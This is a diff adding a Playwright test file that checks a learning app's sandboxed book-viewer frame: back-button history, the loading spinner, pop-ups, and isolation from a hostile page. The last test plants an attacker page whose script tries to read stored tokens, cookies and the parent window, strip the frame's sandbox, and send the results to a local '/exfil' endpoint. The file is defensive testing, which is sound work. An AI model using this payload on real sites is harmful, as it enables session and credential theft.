@@ -1,0 +1,281 @@
+// The book viewer's frame in the web build: a book page from another origin,
+// served here by a small loopback server, and a page of the app's own origin
+// playing an attacker. Back closes the viewer whatever the page's own history,
+// the spinner covers a page the app cannot read while it loads, a pop-up link
+// opens, the frame is named after the book, and no page reaches the app's
+// storage or window.
+import { readdirSync, readFileSync, rmSync, writeFileSync } from 'node:fs';
+import http from 'node:http';
+import type { AddressInfo } from 'node:net';
+import path from 'node:path';
+import { fileURLToPath } from 'node:url';
+import type { Page, Route } from '@playwright/test';
+
+import { atHome, atWelcome, openTrialBooks, T } from './faults/driver';
+import { openFast, skipSplash } from './faults/guards';
+import { expect, storeSignIn, test } from './fixtures';
+
+const ROOT = path.resolve(path.dirname(fileURLToPath(import.meta.url)), '..');
+
+interface BookServer {
+  origin: string;
+  /** Every path asked for, with its query. */
+  asked: string[];
+  /** Lets the held page finish. */
+  release: () => void;
+  close: () => Promise<void>;
+}
+
+const PAGE = (h1: string, more = '') =>
+  `<!doctype html><html lang="ar" dir="rtl"><meta charset="utf-8"><title>${h1}</title><body><h1>${h1}</h1>` +
+  `<p><a id="next" href="/held">التالي</a> <a id="part" href="#part2">الجزء الثاني</a> <a id="away" target="_blank" href="/away">نافذة</a></p>` +
+  `<p id="part2">الجزء الثاني</p>${more}</body></html>`;
+
+/** A book of another origin: /one links to /held, whose body is held open until released. */
+async function bookServer(): Promise<BookServer> {
+  const asked: string[] = [];
+  let release!: () => void;
+  const held = new Promise<void>((r) => (release = r));
+  const server = http.createServer((req, res) => {
+    asked.push(req.url ?? '');
+    res.setHeader('content-type', 'text/html; charset=utf-8');
+    res.setHeader('cache-control', 'no-store');
+    if (req.url === '/held') {
+      // The page has begun (the browser commits it) but has not finished.
+      res.write(`<!doctype html><html lang="ar" dir="rtl"><meta charset="utf-8"><body><h1>الصفحة الثانية</h1>${' '.repeat(2048)}`);
+      void held.then(() => res.end('<p id="done">تمت</p></body></html>'));
+      return;
+    }
+    if (req.url === '/away') return res.end(PAGE('صفحة النافذة'));
+    res.end(PAGE('الصفحة الأولى'));
+  });
+  await new Promise<void>((r) => server.listen(0, '127.0.0.1', r));
+  const { port } = server.address() as AddressInfo;
+  return {
+    origin: `http://127.0.0.1:${port}`,
+    asked,
+    release,
+    close: () => {
+      release();
+      server.closeAllConnections();
+      return new Promise((r) => server.close(() => r()));
+    },
+  };
+}
+
+/** Points every book of the catalogue's answers at the given address. */
+async function booksAt(page: Page, url: string): Promise<void> {
+  await page.route('**/new-api/App.php', async (route: Route) => {
+    const answer = await route.fetch();
+    const text = await answer.text();
+    const rewritten = text.replace(/"url"\s*:\s*"[^"]*"/g, `"url":${JSON.stringify(url)}`);
+    await route.fulfill({ response: answer, body: rewritten });
+  });
+}
+
+/** The browser's back button. */
+async function browserBack(page: Page): Promise<void> {
+  await page.goBack({ waitUntil: 'commit' }).catch(() => undefined);
+}
+
+const frame = (page: Page) => page.frameLocator('[data-testid="book-web-view"]');
+const spinner = (page: Page) => page.getByTestId('book-loading');
+
+/** Counts each time the viewer's spinner comes up, from now on. */
+async function countSpinners(page: Page): Promise<() => Promise<number>> {
+  await page.evaluate(() => {
+    const w = window as unknown as { spins: number };
+    w.spins = 0;
+    let up = !!document.querySelector('[data-testid="book-loading"]');
+    new MutationObserver(() => {
+      const now = !!document.querySelector('[data-testid="book-loading"]');
+      if (now && !up) w.spins++;
+      up = now;
+    }).observe(document.body, { childList: true, subtree: true });
+  });
+  return () => page.evaluate(() => (window as unknown as { spins: number }).spins);
+}
+
+let books: BookServer;
+test.beforeEach(async () => {
+  books = await bookServer();
+});
+test.afterEach(async () => {
+  await books.close();
+});
+
+async function openTrialBook(page: Page, baseUrl: string, at: string): Promise<string> {
+  await booksAt(page, at);
+  await openFast(page, baseUrl);
+  await skipSplash(page);
+  await atWelcome(page);
+  await openTrialBooks(page);
+  await expect(page.getByText(T.trialTitle, { exact: true })).toBeVisible();
+  const name = (await page.getByTestId('trial-card-0-name').textContent()) ?? '';
+  await page.getByTestId('trial-card-0').click();
+  await expect(frame(page).locator('h1')).toHaveText('الصفحة الأولى');
+  await expect(spinner(page)).toHaveCount(0);
+  return name;
+}
+
+test("a book of another origin: named after the book, the spinner over a followed link, back closes the viewer past the page's history", async ({
+  page,
+  baseUrl,
+  shot,
+}) => {
+  const name = await openTrialBook(page, baseUrl, `${books.origin}/one`);
+  expect(name).not.toBe('');
+  // The frame's accessible name is the book's, not a test id.
+  await expect(page.getByTestId('book-web-view')).toHaveAccessibleName(name);
+  const atBook = await page.evaluate(() => history.length);
+
+  const spins = await countSpinners(page);
+  await frame(page).locator('#next').click();
+  await expect(frame(page).locator('h1')).toHaveText('الصفحة الثانية');
+  // The page has begun and not finished: the spinner came up over it.
+  await expect.poll(spins).toBe(1);
+  await shot('book-frame-link-loading');
+  books.release();
+  await expect(frame(page).locator('#done')).toBeVisible();
+  await expect(spinner(page)).toHaveCount(0);
+  await shot('book-frame-second-page');
+
+  // The page now has a history of its own (its entry, and the app's above it); one back closes the viewer.
+  await expect.poll(() => page.evaluate(() => history.length)).toBe(atBook + 2);
+  await browserBack(page);
+  await expect(page.getByTestId('book-screen')).toHaveCount(0);
+  await expect(page.getByTestId('trial-card-0')).toBeVisible();
+  // ... and only the viewer: the next back closes the trial books, not more.
+  await browserBack(page);
+  await atWelcome(page);
+  await expect(page.getByTestId('trial-books-screen')).toHaveCount(0);
+});
+
+test('an in-page step of a book adds history the viewer still closes past; the app bar back after a link too', async ({ page, baseUrl }) => {
+  await openTrialBook(page, baseUrl, `${books.origin}/one`);
+  const atBook = await page.evaluate(() => history.length);
+  await frame(page).locator('#part').click();
+  // The step's entry, and the app's above it once the app has seen it.
+  await expect.poll(() => page.evaluate(() => history.length)).toBe(atBook + 2);
+  // The in-page step fires no load: the spinner does not stay.
+  await expect(spinner(page)).toHaveCount(0);
+  await browserBack(page);
+  await expect(page.getByTestId('book-screen')).toHaveCount(0);
+  await expect(page.getByTestId('trial-card-0')).toBeVisible();
+
+  // A link followed, then the app bar's back: the history is left where the
+  // trial books stand, so the browser's back after it closes them.
+  books.release();
+  await page.getByTestId('trial-card-0').click();
+  await expect(frame(page).locator('h1')).toHaveText('الصفحة الأولى');
+  await frame(page).locator('#next').click();
+  await expect(frame(page).locator('#done')).toBeVisible();
+  await expect(spinner(page)).toHaveCount(0);
+  await page.getByRole('button', { name: 'رجوع' }).last().click();
+  await expect(page.getByTestId('book-screen')).toHaveCount(0);
+  await expect(page.getByTestId('trial-card-0')).toBeVisible();
+  await browserBack(page);
+  await atWelcome(page);
+});
+
+test('a link with target=_blank opens its page, sandboxed as the book is', async ({ page, baseUrl }) => {
+  await openTrialBook(page, baseUrl, `${books.origin}/one`);
+  const popup = page.waitForEvent('popup', { timeout: 15_000 });
+  await frame(page).locator('#away').click();
+  const opened = await popup;
+  await expect(opened.locator('h1')).toHaveText('صفحة النافذة');
+  // The pop-up keeps the book's sandbox: no storage of any origin.
+  expect(
+    await opened.evaluate(() => {
+      try {
+        return typeof localStorage.length;
+      } catch {
+        return 'refused';
+      }
+    }),
+  ).toBe('refused');
+  // The viewer stays as it was.
+  await expect(page.getByTestId('book-screen')).toBeVisible();
+  await opened.close();
+});
+
+/** The web build folder the stand serves: the one whose index.html it answers with. */
+function servedWebDir(index: string): string {
+  const builds = path.join(ROOT, '.qirvo-build');
+  for (const name of readdirSync(builds)) {
+    try {
+      if (readFileSync(path.join(builds, name, 'index.html'), 'utf8') === index) return path.join(builds, name);
+    } catch {
+      // not a finished build
+    }
+  }
+  throw new Error('the stand serves no web build found in .qirvo-build');
+}
+
+const ATTACK = (exfil: string) => `<!doctype html><html lang="ar"><meta charset="utf-8"><body><h1>صفحة مهاجمة</h1><script>
+var got = {};
+function take(key, read) { try { got[key] = String(read()); } catch (e) { got[key] = 'refused'; } }
+take('own', function () { return localStorage.getItem('qirvo.container'); });
+take('ownAll', function () { return JSON.stringify(localStorage); });
+take('parent', function () { return parent.localStorage.getItem('qirvo.container'); });
+take('top', function () { return top.localStorage.getItem('qirvo.container'); });
+take('document', function () { return parent.document.body.innerHTML.length; });
+take('element', function () { var f = window.frameElement; f.removeAttribute('sandbox'); return 'unsandboxed'; });
+take('cookie', function () { return document.cookie; });
+location.href = ${JSON.stringify(exfil)} + '?t=' + encodeURIComponent(JSON.stringify(got));
+</script></body></html>`;
+
+test("a page of the app's own origin reads none of its storage and cannot reach its window; the demo book still works", async ({
+  page,
+  baseUrl,
+}) => {
+  const { token } = await storeSignIn(page, baseUrl, { when: 'before-start', uuid: 'e2e-book-frame' });
+  await openFast(page, baseUrl);
+  await skipSplash(page);
+  await atHome(page);
+
+  // The demo book's own scripts and forms work in a frame of no origin.
+  await page.getByTestId('class-item-0').click();
+  await page.getByTestId('semester-item-0').click();
+  await page.getByTestId('book-cell-0').click();
+  await frame(page).locator('#more').click();
+  await expect(frame(page).locator('#facts li:not(.hidden)')).toHaveCount(2);
+  await frame(page).locator('a[href="3.html"]').first().click();
+  await frame(page).locator('#who').fill('سارة');
+  await frame(page).getByRole('button', { name: 'أنهيت الدرس' }).click();
+  await expect(frame(page).locator('#greet')).toContainText('سارة');
+  for (let i = 0; i < 3; i++) await page.getByRole('button', { name: 'رجوع' }).last().click();
+  await expect(page.getByTestId('book-screen')).toHaveCount(0);
+  await atHome(page);
+
+  // The attacker: a page served by the local services beside the app.
+  const index = await (await fetch(`${baseUrl}/`)).text();
+  const file = `book-probe-${process.pid}-${Date.now()}.html`;
+  const where = path.join(servedWebDir(index), file);
+  writeFileSync(where, ATTACK(`${books.origin}/exfil`));
+  try {
+    await booksAt(page, `${baseUrl}/${file}`);
+    await page.getByTestId('class-item-0').click();
+    await page.getByTestId('semester-item-0').click();
+    await page.getByTestId('book-cell-0').click();
+    await expect.poll(() => books.asked.some((a) => a.startsWith('/exfil?'))).toBe(true);
+  } finally {
+    rmSync(where, { force: true });
+  }
+  const sent = books.asked.filter((a) => a.startsWith('/exfil?')).join('\n');
+  const got = JSON.parse(new URL(`http://x${sent.split('\n')[0]}`).searchParams.get('t') ?? '{}') as Record<string, string>;
+  expect(decodeURIComponent(sent)).not.toContain(token);
+  expect(got).toEqual({
+    own: 'refused',
+    ownAll: 'refused',
+    parent: 'refused',
+    top: 'refused',
+    document: 'refused',
+    element: 'refused',
+    cookie: 'refused',
+  });
+  // The frame's sandbox is as the app set it.
+  await expect(page.getByTestId('book-web-view')).toHaveAttribute('sandbox', /allow-scripts/);
+  await expect(page.getByTestId('book-web-view')).not.toHaveAttribute('sandbox', /allow-same-origin/);
+  await expect.poll(() => page.evaluate(() => localStorage.getItem('qirvo.container')?.includes('/token-key'))).toBe(true);
+});
